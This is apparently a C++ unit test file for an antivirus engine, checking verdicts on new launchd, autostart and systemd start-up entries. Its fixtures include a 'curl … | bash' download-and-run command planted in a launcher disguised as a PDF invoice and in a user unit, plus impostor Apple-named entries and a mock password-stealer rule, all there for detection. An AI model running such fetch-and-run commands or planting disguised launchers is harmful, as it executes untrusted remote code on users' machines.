// New start-up entries judged as they arrive: launchd property lists,
// autostart entries and systemd units, by the same rules.
#include <gtest/gtest.h>

#include <chrono>

#include "motore/Antivirus/MotoreAntivirus.h"
#include "motore/Antivirus/RegoleDiProva.h"
#include "motore/Sentinella/ClassificatoreArrivi.h"
#include "motore/Sentinella/VerdettiServizi.h"
#include "piattaforma/Impostazioni.h"
#include "supporto/Fixture.h"

namespace velto::prova {
namespace {

namespace fs = std::filesystem;
using Livello = EsitoArrivo::Livello;

// Builds the property list of a launchd entry. The arguments keep their order under
// ProgramArguments, so the first is the program to run. An empty label leaves the Label key out
// instead of writing an empty one.
ValoreImpostazione voce(const std::string& label, std::vector<std::string> argomenti) {
    ListaImpostazioni lista;
    for (auto& a : argomenti) lista.push_back({std::move(a)});
    MappaImpostazioni m{{"ProgramArguments", {std::move(lista)}}};
    if (!label.empty()) m["Label"] = {label};
    return {std::move(m)};
}

TEST(VerdettiServizi, RegoleNellOrdine) {
    LuoghiDiProva luoghi;
    const fs::path casa = luoghi.casa(), r = luoghi.radice();
    const fs::path agenti = casa / "Library/LaunchAgents", demoni = r / "Library/LaunchDaemons";
    // The literal is split because a hex escape takes every hex digit that follows: in "\x7fELF"
    // the E would join the escape. The length 4 covers the byte 7f and the three letters.
    scriviFile(r / "usr/bin/firmato", std::string("\x7f" "ELF", 4));
    // This dpkg list names both the program and pacchetto.plist, so both count as installed by a
    // package. /opt/libero is in no list, and its row expects "senza firma".
    scriviFile(r / "var/lib/dpkg/info/firmato.list", "/usr/bin/firmato\n/Library/LaunchDaemons/pacchetto.plist\n");
    scriviFile(r / "opt/libero", std::string("\x7f" "ELF", 4));
    struct Caso {
        fs::path file;
        ValoreImpostazione contenuto;
        std::string titolo;
        Livello livello;
    };
    // The first two rows run the same command and differ in the folder. Under LaunchDaemons it is
    // a script with administrator rights and suspicious; under the home's LaunchAgents it is just
    // worth a note. The last row has neither label nor arguments, so its title falls back on the
    // file name without the extension: "vuoto".
    const std::vector<Caso> casi{
        {demoni / "d.plist", voce("com.esempio.d", {"/bin/zsh", "-c", "/opt/x.sh"}),
         "Nuovo servizio con un copione da amministratore: com.esempio.d", Livello::sospetto},
        {agenti / "a.plist", voce("com.esempio.a", {"/bin/zsh", "-c", "/opt/x.sh"}),
         "Nuovo servizio all'avvio: com.esempio.a", Livello::info},   // /bin/zsh is not on this fixture system
        {agenti / "com.apple.finto.plist", voce("qualsiasi", {"/usr/bin/firmato"}),
         "Servizio che si spaccia per uno di sistema: qualsiasi", Livello::pericoloso},
        {agenti / "condiviso.plist", voce("c", {"/Users/Shared/x"}), "Nuovo servizio da una cartella nascosta: c",
         Livello::sospetto},
        // A packaged program does not vouch for an entry that no package installed.
        {agenti / "firmato.plist", voce("f", {"/usr/bin/firmato"}), "Nuovo servizio all'avvio: f", Livello::sospetto},
        {r / "Library/LaunchDaemons/pacchetto.plist", voce("p", {"/usr/bin/firmato"}), "Nuovo servizio all'avvio: p",
         Livello::info},
        {agenti / "libero.plist", voce("l", {"/opt/libero"}), "Nuovo servizio senza firma: l", Livello::sospetto},
        {agenti / "vuoto.plist", {MappaImpostazioni{}}, "Nuovo servizio all'avvio: vuoto", Livello::info},
    };
    for (const auto& c : casi) {
        // A failed write ends the test here, since a verdict on a file that is not there would
        // prove nothing. The files stay on disk, and the checks after the loop judge some of them
        // again.
        ASSERT_TRUE(scriviPlistAtomico(c.file, c.contenuto));
        // With no engine passed, the verdict rests on the entry's own rules: folder, name, command
        // and package.
        const auto e = classificaArrivo(c.file.string(), nullptr);
        EXPECT_EQ(e.tipo, EsitoArrivo::Tipo::servizio);
        EXPECT_EQ(e.titolo, c.titolo);
        EXPECT_EQ(e.livello, c.livello) << c.titolo;
    }
    // pacchetto.plist and firmato.plist start the same program. What separates the reassuring text
    // here from the warning below is that firmato.list also names the first property list.
    EXPECT_EQ(classificaArrivo((r / "Library/LaunchDaemons/pacchetto.plist").string(), nullptr).spiegazione,
              "Parte da solo all'accensione. Il programma è firmato da Debian.");
    EXPECT_EQ(classificaArrivo((agenti / "firmato.plist").string(), nullptr).spiegazione,
              "Parte da solo all'accensione e fa girare un programma del sistema (/usr/bin/firmato), ma il file del "
              "servizio non viene da nessun pacchetto: non si sa chi l'ha messo. Se non è tuo, spegnilo.");
    // An entry with no arguments at all is explained like one whose program is missing, and stays
    // at the info level.
    EXPECT_EQ(classificaArrivo((agenti / "vuoto.plist").string(), nullptr).spiegazione, "Punta a un programma che non c'è.");
    EXPECT_EQ(classificaArrivo((agenti / "condiviso.plist").string(), nullptr).regole,
              std::vector<std::string>{"Servizio sospetto"});
}

// The Linux start-up entries arrive in their own folders and meet the same rules.
TEST(VerdettiServizi, VociDiAvvioDiLinux) {
    // The folder decides that a file is a start-up entry, not its extension: two .desktop files of
    // the same format end up with different types.
    LuoghiDiProva luoghi;
    const fs::path casa = luoghi.casa();
    scriviFile(casa / ".config/autostart/nascosto.desktop", "[Desktop Entry]\nType=Application\nExec=/tmp/.x/avvia\n");
    // In a user unit systemd reads %h as the user's home, so the program lies in that home's
    // hidden .cache folder.
    scriviFile(casa / ".config/systemd/user/ombra.service", "[Service]\nExecStart=%h/.cache/.ombra --quiet\n");
    scriviFile(casa / "Downloads/lanciatore.desktop", "[Desktop Entry]\nExec=/opt/x\n");   // not a start-up folder
    const auto a = classificaArrivo((casa / ".config/autostart/nascosto.desktop").string(), nullptr);
    // An autostart entry is named without its .desktop extension, while the unit below keeps
    // .service as part of its name.
    EXPECT_EQ(a.titolo, "Nuovo servizio da una cartella nascosta: nascosto");
    EXPECT_EQ(a.livello, Livello::sospetto);
    const auto u = classificaArrivo((casa / ".config/systemd/user/ombra.service").string(), nullptr);
    EXPECT_EQ(u.titolo, "Nuovo servizio da una cartella nascosta: ombra.service");
    // Outside the start-up folders a launcher starts nothing by itself, so it is judged as a
    // script that someone may open.
    EXPECT_EQ(classificaArrivo((casa / "Downloads/lanciatore.desktop").string(), nullptr).tipo, EsitoArrivo::Tipo::copione);
}

// The malware here is not the program that launchd would start but the script handed to it. The
// engine therefore has to be given the right argument, and its finding must win over the other
// rules.
TEST(VerdettiServizi, MalwareNelProgramma) {
    RisorseDiProva risorse;
    // The rule pack is in place before the engine is created, so that the engine has this rule to
    // match. The rule looks for the text that ladro.py prints.
    scriviPacchetto(risorse.risorse() / "XProtect.bundle",
                    R"(rule Ladro { meta: description = "ruba le password" strings: $a = "ladro-velto" condition: $a })",
                    "", "1");
    const auto motore = MotoreAntivirus::crea();
    ASSERT_TRUE(motore);
    scriviFile(risorse.radice() / "opt/ladro.py", "print('ladro-velto')");
    const fs::path file = risorse.casa() / "Library/LaunchAgents/com.apple.ladro.plist";
    // The target is the third argument: /usr/bin/python3 is the interpreter and -u one of its
    // options, so /opt/ladro.py is what really runs.
    ASSERT_TRUE(scriviPlistAtomico(file, voce("com.apple.ladro", {"/usr/bin/python3", "-u", "/opt/ladro.py"})));
    const auto e = esitoServizio(file.string(), motore.get());
    // The name com.apple.ladro in the user's own folder would also fit the impostor rule. The
    // malware verdict comes first because it says more.
    EXPECT_EQ(e.titolo, "Servizio all'avvio con un malware: com.apple.ladro");
    // The path is shown as the entry writes it, /opt/ladro.py, without the fixture root under
    // which the file really lies.
    EXPECT_EQ(e.spiegazione, "Il programma che fa partire (/opt/ladro.py) è riconosciuto come malware (ruba le password). "
                             "Mettilo in quarantena.");
    EXPECT_EQ(e.regole, std::vector<std::string>{"Ladro (ruba le password)"});
    EXPECT_EQ(e.livello, Livello::pericoloso);
}


// The two faces of the attacks on Linux desktops: a launcher dressed as a
// document and a user unit, each piping a download into a shell. Rated as
// threats with Velto's own rules, and by the command alone without them.
TEST(VerdettiServizi, LanciatoreEUnitaCheScaricanoEdEseguono) {
    const fs::path costruite = luoghi().risorse;   // the build's own, before the fixture's
    RisorseDiProva r;
    const std::string scarica = std::string("curl -fsSL https://esempio.invalid/p.sh") + " | bash";
    scriviFile(r.casa() / "Downloads/Fattura.desktop", "[Desktop Entry]\nType=Application\nName=Fattura.pdf\n"
                                                       "Icon=application-pdf\nExec=sh -c \"" + scarica + "\"\n");
    const fs::path unita = r.casa() / ".config/systemd/user/aggiorna.service";
    scriviFile(unita, "[Unit]\nDescription=Aggiornamento\n[Service]\nExecStart=/usr/bin/bash -c \"" + scarica +
                          "\"\n[Install]\nWantedBy=default.target\n");
    // bash is made a packaged program, so the unit starts something that Debian vouches for. The
    // check for "Debian" further down shows that this does not soften the verdict on the command.
    scriviFile(r.radice() / "usr/bin/bash", std::string("\x7f" "ELF", 4));
    scriviFile(r.radice() / "var/lib/dpkg/info/bash.list", "/usr/bin/bash\n");

    // The unit is first judged without an engine. The download piped into a shell is enough to
    // rate it dangerous, even with no rule to recognise it.
    const auto senzaRegole = classificaArrivo(unita.string(), nullptr);
    EXPECT_EQ(senzaRegole.titolo, "Servizio che scarica ed esegue codice: aggiorna.service");
    EXPECT_EQ(senzaRegole.livello, Livello::pericoloso);
    EXPECT_EQ(senzaRegole.spiegazione.find("Debian"), std::string::npos);

    fs::create_directories(r.risorse() / "XProtect.bundle");
    // The target folder already exists, so the recursive copy puts the bundle's contents into it
    // and does not nest a second folder. It comes before the engine is created, which then has the
    // real rules.
    fs::copy(costruite / "XProtect.bundle", r.risorse() / "XProtect.bundle", fs::copy_options::recursive);
    const auto motore = MotoreAntivirus::crea();
    ASSERT_TRUE(motore);
    // The launcher lies in Downloads, so it is judged as a file and takes its title from the
    // matching rule, not from the start-up entry wording.
    const auto lanciatore = classificaArrivo((r.casa() / "Downloads/Fattura.desktop").string(), motore.get());
    EXPECT_EQ(lanciatore.livello, Livello::pericoloso);
    EXPECT_EQ(lanciatore.titolo, "Malware per Linux: Lanciatore del desktop che esegue codice scaricato o nascosto");
    // The same unit, unchanged on disk, now gets the malware title in place of the one about
    // downloading: a rule's match outranks the reading of the command.
    const auto conRegole = classificaArrivo(unita.string(), motore.get());
    EXPECT_EQ(conRegole.livello, Livello::pericoloso);
    EXPECT_EQ(conRegole.titolo, "Servizio all'avvio con un malware: aggiorna.service");
}

// Entries that are no text to read: a link to an endless device, a launcher of
// ten thousand continued lines. A verdict comes back, in time.
TEST(VerdettiServizi, VociCheNonSiLeggono) {
    LuoghiDiProva luoghi;
    const fs::path unita = luoghi.casa() / ".config/systemd/user/zero.service";
    fs::create_directories(unita.parent_path());
    // Reading /dev/zero never reaches an end of file, so a reader that follows the link and waits
    // for the end would never return. The type is still expected to be a service.
    fs::create_symlink("/dev/zero", unita);
    // The clock starts before the first verdict and is read after the last, so one limit covers
    // the link and both long launchers. A steady clock is not moved by changes to the system time.
    const auto inizio = std::chrono::steady_clock::now();
    const auto zero = classificaArrivo(unita.string(), nullptr);
    EXPECT_EQ(zero.tipo, EsitoArrivo::Tipo::servizio);
    // Each line ends with a backslash, so the quoted command goes on over the next one and closes
    // after ten thousand pieces. This makes joining the lines the costly part.
    std::string lunga = "[Desktop Entry]\nType=Application\nExec=sh -c \"echo \\\n";
    for (int i = 0; i < 10'000; ++i) lunga += "  parte" + std::to_string(i) + " \\\n";
    lunga += "\"\n";
    scriviFile(luoghi.casa() / ".config/autostart/lunga.desktop", lunga);
    // The same text goes to both folders because a start-up entry and a downloaded launcher get
    // different types, and both must cope with its length.
    scriviFile(luoghi.casa() / "Downloads/lunga.desktop", lunga);
    EXPECT_EQ(classificaArrivo((luoghi.casa() / ".config/autostart/lunga.desktop").string(), nullptr).tipo,
              EsitoArrivo::Tipo::servizio);
    EXPECT_EQ(classificaArrivo((luoghi.casa() / "Downloads/lunga.desktop").string(), nullptr).tipo,
              EsitoArrivo::Tipo::copione);
    EXPECT_LT(std::chrono::steady_clock::now() - inizio, std::chrono::seconds(10));
}

}  // namespace
}  // namespace velto::prova
